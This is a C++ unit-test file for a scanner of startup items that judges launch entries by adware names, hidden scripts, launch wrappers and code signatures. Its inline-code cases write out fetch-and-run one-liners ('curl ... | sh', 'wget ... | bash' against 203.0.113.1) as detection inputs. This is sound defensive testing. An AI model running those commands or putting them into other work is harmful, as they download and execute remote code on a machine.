#include "support/StartupFixture.h"

#include <QFile>

namespace {

using Verdict = StartupItem::Verdict;

// Programs of the cases, made in the test's folder: KEY names a file there.
struct JudgeCase
{
    const char* name;
    QString label;
    std::optional<QString> program; // "@x" stands for the file x in the test folder (in arguments too)
    std::optional<QStringList> args;
    bool managed;
    Verdict expected;
};

void PrintTo(const JudgeCase& c, std::ostream* os)
{
    *os << c.name;
}

class Judge : public ::testing::TestWithParam<JudgeCase>
{
protected:
    void SetUp() override
    {
        for (const char* file : {"bin/bash", "bin/python3.11", "bin/python3", "bin/agent", "scripts/run.sh",
                                 "bin/sh", "bin/perl", "bin/ruby", "bin/node", "bin/osascript", "bin/python",
                                 "scripts/.run.sh", ".hidden/run.sh", ".cache/.x/payload",
                                 "Library/Application Support/spigot/conduit/agent"})
            dir.createFile(QString::fromUtf8(file), 10);
        for (const char* wrapper : {"env", "nohup", "nice", "ionice", "setsid", "stdbuf", "timeout", "chrt", "taskset"}) {
            const QString file = dir.createFile(QStringLiteral("bin/") + QString::fromUtf8(wrapper), 10);
            signatures.sign(file, QStringLiteral("coreutils"));
        }
        for (const char* interpreter : {"bash", "sh", "perl", "ruby", "node", "osascript", "python", "python3"})
            signatures.sign(path(QStringLiteral("bin/") + QString::fromUtf8(interpreter)), QStringLiteral("Software Signing"));
        signatures.sign(path(QStringLiteral("bin/agent")), QStringLiteral("Developer ID Application: Ann Dev (AB12CD)"));
        signatures.sign(path(QStringLiteral("scripts/run.sh")), QStringLiteral("script signer"));
        signatures.sign(path(QStringLiteral(".hidden/run.sh")), QStringLiteral("hidden folder signer"));
        signatures.sign(path(QStringLiteral("Library/Application Support/spigot/conduit/agent")), QStringLiteral("Software Signing"));
    }

    QString path(const QString& relative) const { return dir.path(relative); }

    QString expand(const QString& text) const { return QString(text).replace(u'@', dir.path() + u'/'); }

    TestDir dir;
    FakeSignatures signatures;
};

TEST_P(Judge, FirstRuleThatAppliesDecides)
{
    const JudgeCase& c = GetParam();
    std::optional<QString> program = c.program ? std::optional(expand(*c.program)) : std::nullopt;
    std::optional<QStringList> args = c.args;
    if (args) {
        for (QString& arg : *args)
            arg = expand(arg);
    }
    EXPECT_EQ(StartupJudge::judge(c.label, program, args, c.managed, signatures), c.expected);
}

Verdict suspicious(const char* reason)
{
    return Verdict::suspiciousFor(QString::fromUtf8(reason));
}

Verdict signedWith(const char* name)
{
    return Verdict::signedWith(QString::fromUtf8(name));
}

INSTANTIATE_TEST_SUITE_P(
    StartupModel, Judge,
    ::testing::Values(
        // Adware names come first, whatever the signature says, and ignore case.
        JudgeCase{"adware in label, any case", QStringLiteral("com.GenieoSearch.agent"), QStringLiteral("@bin/bash"),
                  std::nullopt, false, suspicious("matches genieo adware")},
        JudgeCase{"adware in program path, first of table wins", QStringLiteral("com.example.helper"),
                  QStringLiteral("@Library/Application Support/spigot/conduit/agent"), std::nullopt, false,
                  suspicious("matches spigot adware")},
        JudgeCase{"adware without program", QStringLiteral("pirrit.updater"), std::nullopt, std::nullopt, true,
                  suspicious("matches pirrit adware")},
        JudgeCase{"arguments are not searched", QStringLiteral("com.example.a"), QStringLiteral("@bin/agent"),
                  QStringList{QStringLiteral("@bin/agent"), QStringLiteral("--genieo")}, false,
                  signedWith("Ann Dev (AB12CD)")},
        // No program, or one that is not there.
        JudgeCase{"no program, managed", QStringLiteral("a"), std::nullopt, std::nullopt, true,
                  Verdict::of(Verdict::managed)},
        JudgeCase{"no program", QStringLiteral("a"), std::nullopt, QStringList{}, false, Verdict::of(Verdict::missing)},
        JudgeCase{"missing program even when managed", QStringLiteral("a"), QStringLiteral("@bin/gone"), std::nullopt,
                  true, Verdict::of(Verdict::missing)},
        JudgeCase{"bare name is never looked for in the working folder", QStringLiteral("a"), QStringLiteral("bash"),
                  std::nullopt, false, Verdict::of(Verdict::missing)},
        // Interpreter scripts, checked before the interpreter's own signature.
        JudgeCase{"hidden script under an official interpreter", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("-c"), QStringLiteral("@scripts/.run.sh")}, false,
                  suspicious("hidden script")},
        JudgeCase{"hidden script that is not there", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("@nowhere/.x")}, false,
                  suspicious("hidden script")},
        JudgeCase{"script in a hidden folder: the script's signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("-c"), QStringLiteral("@.hidden/run.sh")}, false,
                  signedWith("hidden folder signer")},
        JudgeCase{"script file: its signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("@scripts/run.sh")}, false,
                  signedWith("script signer")},
        JudgeCase{"command text: nothing vouches for it", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("-c"), QStringLiteral("echo /tmp/.x")}, false,
                  Verdict::of(Verdict::notSigned)},
        JudgeCase{"options only: the interpreter's signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("-l"), QStringLiteral("--norc")}, false,
                  Verdict::of(Verdict::apple)},
        JudgeCase{"one argument: the interpreter's signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash")}, false, Verdict::of(Verdict::apple)},
        JudgeCase{"versioned interpreter name is no interpreter", QStringLiteral("a"), QStringLiteral("@bin/python3.11"),
                  QStringList{QStringLiteral("python3.11"), QStringLiteral("@scripts/.run.sh")}, false,
                  Verdict::of(Verdict::notSigned)},
        // A program named alongside BundleProgram is judged by the program.
        JudgeCase{"program and BundleProgram", QStringLiteral("a"), QStringLiteral("@bin/agent"), std::nullopt, true,
                  signedWith("Ann Dev (AB12CD)")}),
    [](const auto& param) { return std::to_string(param.index); });

QStringList words(std::initializer_list<const char*> list)
{
    QStringList made;
    for (const char* word : list)
        made.append(QString::fromUtf8(word));
    return made;
}

JudgeCase wrapped(const char* name, std::initializer_list<const char*> args, Verdict expected)
{
    const QStringList list = words(args);
    return {name, QStringLiteral("item"), QStringLiteral("@bin/") + list.first(), list, false, expected};
}

QStringList deepNohup()
{
    QStringList args(20, QStringLiteral("nohup"));
    args.append(QStringLiteral("@bin/agent"));
    return args;
}

// Launch wrappers are looked through: the program they start is judged, not them.
INSTANTIATE_TEST_SUITE_P(
    LookThrough, Judge,
    ::testing::Values(
        wrapped("env with assignments", {"env", "A=1", "B=2", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("env with options", {"env", "-i", "-u", "HOME", "--chdir=/tmp", "-", "@.cache/.x/payload"},
                Verdict::of(Verdict::notSigned)),
        wrapped("env splitting a string", {"env", "-S", "@bin/bash @scripts/.run.sh"}, suspicious("hidden script")),
        wrapped("nohup", {"nohup", "@bin/agent"}, signedWith("Ann Dev (AB12CD)")),
        wrapped("nice and a script in the home folder", {"nice", "-n", "5", "@bin/python3", "~/.x/.run.py"},
                suspicious("hidden script")),
        wrapped("nice with its value attached", {"nice", "-n5", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("ionice", {"ionice", "-c", "3", "-t", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("setsid", {"setsid", "-f", "@bin/bash", "@scripts/.run.sh"}, suspicious("hidden script")),
        wrapped("stdbuf", {"stdbuf", "-oL", "-e", "0", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("timeout and its duration", {"timeout", "-s", "KILL", "--kill-after=5", "30s", "@.cache/.x/payload"},
                Verdict::of(Verdict::notSigned)),
        wrapped("chrt and its priority", {"chrt", "-f", "10", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("taskset and its mask", {"taskset", "-c", "0-3", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("wrappers nested", {"nice", "-n", "5", "@bin/nohup", "@bin/env", "A=1", "@.cache/.x/payload"},
                Verdict::of(Verdict::notSigned)),
        wrapped("inline shell code is unsigned, wrapped or not", {"nohup", "@bin/bash", "-c", "echo hi"},
                Verdict::of(Verdict::notSigned)),
        wrapped("a wrapper given no command is judged itself", {"env"}, signedWith("coreutils")),
        wrapped("wrapped program missing", {"nohup", "@bin/gone"}, Verdict::of(Verdict::missing)),
        wrapped("wrapped adware path", {"nohup", "@Library/Application Support/spigot/conduit/agent"},
                suspicious("matches spigot adware")),
        JudgeCase{"wrapped deeper than anything real", QStringLiteral("item"), QStringLiteral("@bin/nohup"), deepNohup(),
                  false, Verdict::of(Verdict::notSigned)}),
    [](const auto& param) { return std::to_string(param.index); });

Verdict unsignedVerdict()
{
    return Verdict::of(Verdict::notSigned);
}

// Code given on an interpreter's command line: nothing vouches for it, whoever signed
// the interpreter. A code text that is one absolute path alone is a script given by
// its path, and a script or no script keep the script rule.
INSTANTIATE_TEST_SUITE_P(
    InlineCode, Judge,
    ::testing::Values(
        wrapped("sh -c", {"sh", "-c", "curl -s http://203.0.113.1/x | sh"}, unsignedVerdict()),
        wrapped("bash -c", {"bash", "-c", "wget -qO- http://203.0.113.1/x | bash"}, unsignedVerdict()),
        wrapped("bash -lc", {"bash", "-lc", "echo hi"}, unsignedVerdict()),
        wrapped("sh -ec", {"sh", "-ec", "echo hi"}, unsignedVerdict()),
        wrapped("sh -e -c", {"sh", "-e", "-c", "echo hi"}, unsignedVerdict()),
        wrapped("bash -o with its value, then -c", {"bash", "-o", "posix", "-c", "echo hi"}, unsignedVerdict()),
        wrapped("python -c", {"python", "-c", "import os; os.system('x')"}, unsignedVerdict()),
        wrapped("python3 -Bc", {"python3", "-Bc", "print(1)"}, unsignedVerdict()),
        wrapped("perl -e", {"perl", "-e", "exec q(/tmp/.hidden/payload)"}, unsignedVerdict()),
        wrapped("perl -E", {"perl", "-E", "say 1"}, unsignedVerdict()),
        wrapped("perl -le", {"perl", "-le", "print 1"}, unsignedVerdict()),
        wrapped("ruby -e", {"ruby", "-e", "system 'x'"}, unsignedVerdict()),
        wrapped("osascript -e", {"osascript", "-e", "do shell script \"x\""}, unsignedVerdict()),
        wrapped("node -e", {"node", "-e", "require('child_process')"}, unsignedVerdict()),
        wrapped("node --eval", {"node", "--eval", "1"}, unsignedVerdict()),
        wrapped("node -p", {"node", "-p", "1"}, unsignedVerdict()),
        wrapped("node --print", {"node", "--print", "1"}, unsignedVerdict()),
        wrapped("node --eval=", {"node", "--eval=1", "x"}, unsignedVerdict()),
        // Letters that are no code option for that interpreter.
        wrapped("perl -Mfeature is a module, not code", {"perl", "-Mfeature", "@scripts/run.sh"}, signedWith("script signer")),
        wrapped("node -c checks a script's syntax", {"node", "-c", "@scripts/run.sh"}, signedWith("script signer")),
        wrapped("ruby -e after the script is the script's", {"ruby", "@scripts/.run.sh", "-e", "x"},
                suspicious("hidden script")),
        // One absolute path alone keeps the script rule.
        wrapped("bash -c a hidden script's path", {"bash", "-c", "@scripts/.run.sh"}, suspicious("hidden script")),
        wrapped("bash -lc a script's path", {"bash", "-lc", "@scripts/run.sh"}, signedWith("script signer")),
        wrapped("bash -c a path and more", {"bash", "-c", "@scripts/run.sh; curl x"}, unsignedVerdict()),
        wrapped("a script by its path", {"perl", "@scripts/run.sh"}, signedWith("script signer")),
        wrapped("no script, no code", {"bash", "-l"}, Verdict::of(Verdict::apple)),
        wrapped("-c with no code", {"bash", "-c"}, Verdict::of(Verdict::apple))),
    [](const auto& param) { return std::to_string(param.index); });

struct SignatureCase
{
    const char* name;
    bool hasCode;
    int validity;
    int certificates;
    const char* summary; // nullptr: none
    Verdict expected;
};

void PrintTo(const SignatureCase& c, std::ostream* os)
{
    *os << c.name;
}

class Signature : public ::testing::TestWithParam<SignatureCase>
{
};

TEST_P(Signature, DecisionTable)
{
    const SignatureCase& c = GetParam();
    FakeSignatures signatures;
    signatures.set(QStringLiteral("/x"), {c.hasCode, c.validity, c.certificates,
                                          c.summary ? std::optional(QString::fromUtf8(c.summary)) : std::nullopt});
    EXPECT_EQ(StartupJudge::signature(QStringLiteral("/x"), signatures), GetParam().expected);
}

constexpr int notSigned = CodeSignature::notSignedStatus;

INSTANTIATE_TEST_SUITE_P(
    StartupModel, Signature,
    ::testing::Values(
        SignatureCase{"no code", false, 0, 1, "Software Signing", Verdict::of(Verdict::notSigned)},
        SignatureCase{"not signed", true, notSigned, 0, nullptr, Verdict::of(Verdict::notSigned)},
        SignatureCase{"broken", true, -67061, 1, "Developer ID Application: X", Verdict::of(Verdict::notSigned)},
        SignatureCase{"no certificates", true, 0, 0, nullptr, Verdict::of(Verdict::adhoc)},
        SignatureCase{"no summary", true, 0, 2, nullptr, signedWith("Signed")},
        SignatureCase{"apple", true, 0, 3, "Software Signing", Verdict::of(Verdict::apple)},
        SignatureCase{"apple application signing", true, 0, 1, "Apple Mac OS Application Signing",
                      Verdict::of(Verdict::apple)},
        SignatureCase{"developer id", true, 0, 1, "Developer ID Application: Ann Dev (AB12CD)",
                      signedWith("Ann Dev (AB12CD)")},
        SignatureCase{"package", true, 0, 1, "xdg-user-dirs", signedWith("xdg-user-dirs")}),
    [](const auto& param) { return std::to_string(param.index); });

TEST(StartupVerdict, LabelsAndFlags)
{
    const std::pair<Verdict, const char*> labels[] = {
        {signedWith("Ann"), "Ann"},
        {suspicious("matches pirrit adware"), "Suspicious: matches pirrit adware"},
        {Verdict::of(Verdict::apple), "Apple"},
        {Verdict::of(Verdict::adhoc), "Ad-hoc signed"},
        {Verdict::of(Verdict::notSigned), "Unsigned"},
        {Verdict::of(Verdict::missing), "Program missing"},
        {Verdict::of(Verdict::managed), "Managed by its app"},
    };
    QStringList flagged;
    for (const auto& [verdict, label] : labels) {
        EXPECT_EQ(verdict.label(), QString::fromUtf8(label));
        if (verdict.isFlagged())
            flagged.append(verdict.label());
    }
    EXPECT_EQ(flagged, QStringList({QStringLiteral("Suspicious: matches pirrit adware"), QStringLiteral("Unsigned"),
                                    QStringLiteral("Program missing")}));
    EXPECT_NE(signedWith("a"), signedWith("b"));
}

TEST(StartupScope, RawValues)
{
    for (const auto scope : {StartupItem::Scope::user, StartupItem::Scope::systemAgent, StartupItem::Scope::daemon})
        EXPECT_EQ(StartupItem::scopeFromRawValue(StartupItem::rawValue(scope)), scope);
    EXPECT_EQ(StartupItem::rawValue(StartupItem::Scope::systemAgent), QStringLiteral("System-wide autostart entries"));
    EXPECT_FALSE(StartupItem::scopeFromRawValue(QStringLiteral("your autostart entries")));
}

TEST(StartupTables, AdwareHintsAndInterpreters)
{
    EXPECT_EQ(StartupJudge::adwareHints().size(), 17);
    EXPECT_EQ(StartupJudge::adwareHints().first(), QStringLiteral("genieo"));
    EXPECT_EQ(StartupJudge::adwareHints().last(), QStringLiteral("safefinder"));
    EXPECT_EQ(StartupJudge::interpreters().size(), 9);
    EXPECT_TRUE(StartupJudge::interpreters().contains(QStringLiteral("osascript")));
}

} // namespace
